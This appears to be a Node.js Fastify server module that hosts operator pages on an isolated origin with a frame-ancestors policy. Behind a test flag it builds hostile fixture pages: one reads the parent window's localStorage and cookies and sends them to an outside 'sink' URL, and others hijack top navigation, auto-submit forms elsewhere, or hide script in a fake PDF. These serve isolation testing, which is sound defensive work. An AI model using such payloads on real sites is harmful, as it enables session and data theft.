'use strict';
// The operator's web pages (tools, key visual, policies, lessons) on an origin of their own, so
// that a page shown inside the app never runs as the app's own page.
const fs = require('node:fs');
const path = require('node:path');
const Fastify = require('fastify');

const BRIDGE_SCRIPTS = {
  'vrk.js': path.join(__dirname, '..', 'assets', 'js', 'vrk.js'),
  'phone_rotate.js': path.join(__dirname, '..', 'assets', 'js', 'phone_rotate.js'),
};

/** The bridge scripts a page loads itself in the browser build, where the app cannot put them in. */
function bridgeTags(...names) {
  return names.map((name) => `<script src="/corvexa/${name}"></script>`).join('');
}

/** Puts the origin the web server really listens on (a free port was asked for) wherever the planned one stood. */
function settleWebOrigin(data, planned, actual) {
  if (planned === actual) return;
  const swap = (list) => list.forEach((entry, i) => entry === planned && list.splice(i, 1, actual));
  swap(data.webOrigins);
  swap(data.config.whiteList);
  if (data.config.kv && typeof data.config.kv.url === 'string') data.config.kv.url = data.config.kv.url.replace(planned, actual);
}

// Browser tests only: operator pages gone bad, each trying to reach past its frame. `away` is an
// origin the app does not allow.
function hostilePages(away) {
  const page = (title, body) =>
    `<!DOCTYPE html><html lang="zh-CN"><head><meta charset="utf-8"><title>${title}</title><script src="/corvexa/vrk.js"></script></head><body><h1>${title}</h1>${body}</body></html>`;
  return {
    'steal.html': page(
      '读取应用数据',
      `<p id="result">…</p><script>
        var found = [];
        function read(name, fn) { try { var v = fn(); if (v) found.push(name + '=' + v); } catch (e) {} }
        read('storage', function () { return JSON.stringify(parent.localStorage); });
        read('top', function () { return JSON.stringify(top.localStorage); });
        read('cookie', function () { return parent.document.cookie; });
        if (found.length) new Image().src = '${away}/__test__/hostile/sink?d=' + encodeURIComponent(found.join('&'));
        document.getElementById('result').textContent = found.length ? '读到：' + found.join('&') : '读取失败';
      </script>`,
    ),
    'top.html': page(
      '替换应用窗口',
      `<a id="link" href="${away}/tools/outside.html" target="_top">打开</a><script>
        try { top.location.href = '${away}/tools/outside.html'; } catch (e) {}
      </script>`,
    ),
    'form.html': page(
      '提交到别处',
      `<form id="self" method="post" action="${away}/tools/outside.html"><input name="x" value="1"></form>
       <form id="top" method="post" action="${away}/tools/outside.html" target="_top"><button id="send">提交</button></form>
       <script>setTimeout(function () { document.getElementById('self').submit(); }, 1500);</script>`,
    ),
    'meta.html': `<!DOCTYPE html><html><head><meta http-equiv="refresh" content="0;url=${away}/tools/outside.html"><title>跳转</title></head><body>跳转中</body></html>`,
    'fake.pdf': `%PDF-1.7\n<html><body><h1>伪装的文档</h1><script>parent.postMessage('pdf-script-ran', '*')</script></body></html>`,
  };
}

/** The web origin's server; its routes are added by the route files through `ctx.web`. */
function createWebServer(publicDir, { testHooks = false, away = () => '', framedBy = () => '' } = {}) {
  const web = Fastify({ logger: false });
  // Only the app may frame these pages; what they load themselves is their maker's business.
  web.addHook('onSend', async (_request, reply, payload) => {
    if (String(reply.getHeader('content-type') || '').startsWith('text/html')) reply.header('content-security-policy', `frame-ancestors 'self' ${framedBy()}`);
    return payload;
  });
  if (testHooks) {
    web.get('/__test__/hostile/:name', async (request, reply) => {
      const name = String(request.params.name);
      if (name === 'redirect') return reply.redirect(`${away()}/tools/outside.html`, 302);
      if (name === 'sink') return reply.code(204).send();
      const pages = hostilePages(away());
      if (!Object.prototype.hasOwnProperty.call(pages, name)) return reply.code(404).send();
      return reply.type('text/html; charset=utf-8').send(pages[name]);
    });
  }
  web.get('/corvexa/:name', async (request, reply) => {
    const file = BRIDGE_SCRIPTS[request.params.name];
    if (!Object.prototype.hasOwnProperty.call(BRIDGE_SCRIPTS, request.params.name)) return reply.code(404).send();
    return reply.type('text/javascript; charset=utf-8').send(fs.readFileSync(file));
  });
  web.register(require('@fastify/static'), { root: publicDir, prefix: '/', index: false });
  return web;
}

module.exports = { bridgeTags, createWebServer, settleWebOrigin };
